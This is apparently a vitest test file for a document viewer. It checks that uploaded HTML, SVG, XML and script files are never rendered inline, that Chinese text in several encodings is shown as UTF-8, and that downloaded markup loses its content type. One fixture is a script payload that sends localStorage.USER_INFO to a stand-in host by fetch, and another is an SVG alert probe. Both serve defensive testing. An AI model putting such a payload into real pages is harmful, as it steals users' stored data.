import { describe, expect, it } from 'vitest'
import { inert } from '../net'
import { viewableDocument } from './document'

const SCRIPT_PAGE = '<html><script>fetch("https://x.test/?t=" + localStorage.USER_INFO)</script></html>'
const SCRIPT_SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'
const blob = (body: BlobPart, type: string) => new Blob([body], { type })

describe('viewableDocument', () => {
  // A declared type outranks the name: text/html called a.txt still gives null, because the name
  // is consulted only for an empty type or application/octet-stream.
  it.each([
    ['a web page', blob(SCRIPT_PAGE, 'text/html'), 'a.html'],
    ['a web page with a charset', blob(SCRIPT_PAGE, 'text/html; charset=utf-8'), 'a.txt'],
    ['a drawing', blob(SCRIPT_SVG, 'image/svg+xml'), 'a.svg'],
    ['an XHTML page', blob(SCRIPT_PAGE, 'application/xhtml+xml'), 'a.xhtml'],
    ['an XML document', blob(SCRIPT_SVG, 'text/xml'), 'a.xml'],
    ['an untyped page', blob(SCRIPT_PAGE, ''), 'a.html'],
    ['a script', blob('alert(1)', 'text/javascript'), 'a.js'],
    ['an office document', blob('PK', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document'), 'a.docx'],
  ])('leaves %s to be saved', async (_name, file, name) => {
    expect(await viewableDocument(file, name)).toBeNull()
  })

  it.each([
    ['UTF-8 without a charset', blob('展览清单\n1. 青铜馆', 'text/plain'), 'a.txt'],
    ['UTF-8 sent as bytes, named as text', blob('展览清单\n1. 青铜馆', 'application/octet-stream'), '清单.TXT'],
    [
      'the national encoding',
      blob(
        new Uint8Array([0xd5, 0xb9, 0xc0, 0xc0, 0xc7, 0xe5, 0xb5, 0xa5, 0x0a, 0x31, 0x2e, 0x20, 0xc7, 0xe0, 0xcd, 0xad, 0xb9, 0xdd]),
        'text/plain',
      ),
      'a.txt',
    ],
    [
      'UTF-16 with its mark',
      blob(
        new Uint8Array([0xff, 0xfe, ...[...'展览清单\n1. 青铜馆'].flatMap((c) => [c.charCodeAt(0) & 0xff, c.charCodeAt(0) >> 8])]),
        'text/plain',
      ),
      'a.txt',
    ],
  ])('shows a Chinese text document in %s as UTF-8 text', async (_name, file, name) => {
    const shown = await viewableDocument(file, name)
    expect(shown?.type).toBe('text/plain;charset=utf-8')
    expect(await shown?.text()).toBe('展览清单\n1. 青铜馆')
  })

  it('shows markup in a text document as text', async () => {
    const shown = await viewableDocument(blob(SCRIPT_PAGE, 'text/plain'), 'a.txt')
    expect(shown?.type).toBe('text/plain;charset=utf-8')
    expect(await shown?.text()).toBe(SCRIPT_PAGE)
  })

  it.each(['application/pdf', 'image/png', 'image/jpeg', 'audio/mpeg', 'video/mp4'])('shows %s as it is', async (type) => {
    expect((await viewableDocument(blob('x', type), 'a'))?.type).toBe(type)
  })
})

describe('a downloaded file', () => {
  it.each([['text/html'], ['TEXT/HTML'], ['image/svg+xml'], ['application/xhtml+xml'], ['text/xml; charset=utf-8'], ['application/xml']])(
    'of type %s loses it',
    (type) => {
      expect(inert(blob(SCRIPT_PAGE, type)).type).toBe('application/octet-stream')
    },
  )

  it.each([
    ['image/png'],
    ['text/plain'],
    ['application/pdf'],
    ['application/vnd.openxmlformats-officedocument.wordprocessingml.document'],
  ])('of type %s keeps it', (type) => {
    expect(inert(blob('x', type)).type).toBe(type)
  })
})
